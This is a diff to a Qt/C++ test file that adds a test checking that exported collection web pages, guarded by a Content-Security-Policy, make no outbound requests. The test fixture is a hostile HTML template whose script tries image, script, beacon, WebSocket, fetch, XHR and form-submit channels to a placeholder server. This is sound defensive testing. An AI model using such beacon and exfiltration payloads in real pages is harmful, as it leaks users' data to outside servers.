@@ -4,13 +4,18 @@
 #include "CDataGrid.h"
 #include "CListWidget.h"
 #include "ControllerTestSetup.h"
+#include "CItemPreview.h"
+#include "LocalHttpServer.h"
 #include "OpenDocFixture.h"
+#include "PreviewLayouts.h"
+#include "TestFiles.h"
 #include "WebTestSupport.h"
 
 #include <QDirIterator>
 #include <QSignalSpy>
 #include <QWebEnginePage>
 #include <QWebEngineProfile>
+#include <QWebEngineSettings>
 
 namespace {
 
@@ -35,10 +40,34 @@ bool copyTree(const QString &from, const QString &to)
     return true;
 }
 
+// A layout template as a hostile add-on server could send it: at its load it tries every way
+// out to the test's server, and its area gets a style (set in the collection's properties) that
+// loads a picture from there too. @SRV@ and @WS@ are filled in by the test.
+const char kHostileTemplate[] = R"PAGE(<!DOCTYPE html>
+<html><head><title>hostile</title>
+<link rel="stylesheet" href="@SRV@/static.css">
+<script src="@SRV@/static.js"></script>
+</head><body>
+<div id="main"<!--POS0_DIV-->>%%POS0%%</div>
+<img src="@SRV@/static.png">
+<form id="f" action="@SRV@/form" method="post"><input name="a" value="b"></form>
+<script>
+new Image().src = '@SRV@/img';
+var l = document.createElement('link'); l.rel = 'stylesheet'; l.href = '@SRV@/css'; document.head.appendChild(l);
+var s = document.createElement('script'); s.src = '@SRV@/script'; document.head.appendChild(s);
+try { navigator.sendBeacon('@SRV@/beacon', 'data'); } catch (e) {}
+try { new WebSocket('@WS@/ws'); } catch (e) {}
+try { fetch('@SRV@/fetch', {mode: 'no-cors'}).catch(function() {}); } catch (e) {}
+try { var x = new XMLHttpRequest(); x.open('GET', '@SRV@/xhr'); x.send(); } catch (e) {}
+setTimeout(function() { try { document.getElementById('f').submit(); } catch (e) {} }, 100);
+setTimeout(function() { window.hostileDone = true; }, 1000);
+</script></body></html>
+)PAGE";
+
 } // namespace
 
 // The site of the sample collection, opened in a browser engine: the index and every item page
-// load every picture they name.
+// load every picture they name; a hostile layout's pages reach no server.
 class TestHtmlSite : public QObject
 {
     Q_OBJECT
@@ -56,19 +85,27 @@ class TestHtmlSite : public QObject
         return WebTest::evalJs(page, kUnloaded).toStringList();
     }
 
+    // A copy of the sample collection in `folder` below the test's folder, opened.
+    void openSample(CCollector &c, const Seam &seam, const QString &folder)
+    {
+        const QString copy = m_dir.path() + "/" + folder;
+        QVERIFY(copyTree(ZT_SAMPLES "/Stamps.znt", copy));
+        nameDocument(c, copy + "/Stamps.znt");
+        c.OnOpenDoc(true);
+        QVERIFY(!c.datafile->hasNoRecords());
+        QVERIFY2(seam.boxes.isEmpty(), qPrintable(seam.boxes.join('\n')));
+    }
+
 private slots:
     void initTestCase() { QVERIFY2(prepareControllerTests(), qPrintable(QDir::homePath())); }
 
     void sampleSiteLoadsEveryPicture()
     {
-        const QString folder = m_dir.path() + "/Stamps.znt";
-        QVERIFY(copyTree(ZT_SAMPLES "/Stamps.znt", folder));
         Seam seam;
         CCollector c(nullptr);
-        nameDocument(c, folder + "/Stamps.znt");
-        c.OnOpenDoc(true);
-        QVERIFY(!c.datafile->hasNoRecords());
-        QVERIFY2(seam.boxes.isEmpty(), qPrintable(seam.boxes.join('\n')));
+        openSample(c, seam, "Stamps.znt");
+        if (QTest::currentTestFailed())
+            return;
         c.listWidget->dataGrid->clearSelection();
         const int rows = c.listWidget->dataGrid->rowCount();
         QVERIFY(rows > 0);
@@ -88,6 +125,72 @@ private slots:
         QVERIFY2(pictures >= rows, qPrintable(QString::number(pictures)));
         for (const QString &name : pages)
             QCOMPARE(unloaded(&page, site + "/items/" + name), QStringList());
+    }
+
+    // The item pages of a site written with a downloaded layout carry the preview's content
+    // rules: opened in a browser, the layout's scripts and the collection's area style send
+    // nothing to any server. The same page without those rules does.
+    void hostileLayoutSendsNothing()
+    {
+        LocalHttpServer server;
+        QVERIFY(server.isListening());
+        server.unrecordedPaths = QStringList{"/favicon.ico"};
+        Seam seam;
+        CCollector c(nullptr);
+        openSample(c, seam, "Hostile.znt");
+        if (QTest::currentTestFailed())
+            return;
+
+        QString text = QString::fromUtf8(kHostileTemplate);
+        text.replace("@SRV@", server.origin()).replace("@WS@", QString(server.origin()).replace("http:", "ws:"));
+        const QString templates = CItemPreview::templateFolder(c.settings);
+        QVERIFY(QDir().mkpath(templates));
+        QFile file(templates + "hostile.html");
+        QVERIFY(file.open(QIODevice::WriteOnly) && file.write(text.toUtf8()) > 0);
+        file.close();
+        D::layoutType layout;
+        layout.name = "Hostile";
+        layout.templateName = "hostile.html";
+        storeItemPreviewSetting(c.datafile->doc.props, layout.name, layout.templateName, "center", false, false,
+                                "red; background-image: url(" + server.origin() + "/area.png)", "300px");
+        c.datafile->decodedLayouts = {layout};
+        c.datafile->doc.currentLayout = 0;
+        c.itemPreview->OnTemplateChange(&layout);
+
+        CDataGrid *grid = c.listWidget->dataGrid;
+        grid->clearSelection();
+        grid->item(0, 0)->setSelected(true);
+        const QString site = m_dir.path() + "/hostile-site";
+        seam.folderAnswers = QStringList{site};
+        c.OnSaveHTMLItem();
+        QVERIFY2(seam.boxes.isEmpty(), qPrintable(seam.boxes.join('\n')));
+        const QStringList pages = QDir(site + "/items").entryList({"item*.html"}, QDir::Files);
+        QCOMPARE(pages.size(), 1);
+        const QString itemPage = site + "/items/" + pages.first();
+        server.clearRequests();
+
+        // As a browser opens a page of the disk: it may load from the network.
+        QWebEngineProfile profile;
+        QWebEnginePage page(&profile);
+        page.settings()->setAttribute(QWebEngineSettings::LocalContentCanAccessRemoteUrls, true);
+        page.load(QUrl::fromLocalFile(itemPage));
+        const auto done = [&] { return WebTest::evalJs(&page, "window.hostileDone === true").toBool(); };
+        ZtWait::until([&] { return server.connectionCount() > 0 || done(); }, WebTest::ceilingMs);
+        // Late loads would come now, if any did.
+        QTest::qWait(500);
+        QCOMPARE(server.requests(), QStringList());
+        QCOMPARE(server.connectionCount(), 0);
+        QVERIFY2(done(), "the page did not run to its end");
+
+        // The control: the same page without its first line of rules.
+        QString unguarded = QString::fromUtf8(readAll(itemPage));
+        const int rules = unguarded.indexOf("<meta http-equiv=\"Content-Security-Policy\"");
+        QVERIFY(rules >= 0);
+        unguarded.remove(rules, unguarded.indexOf('>', rules) + 1 - rules);
+        QVERIFY(writeAll(site + "/items/control.html", unguarded.toUtf8()));
+        page.load(QUrl::fromLocalFile(site + "/items/control.html"));
+        QVERIFY2(ZtWait::until([&] { return server.requests().contains("/img"); }, WebTest::ceilingMs),
+                 "the unguarded page reached no server: the case tries no real way out");
     }
 };
 
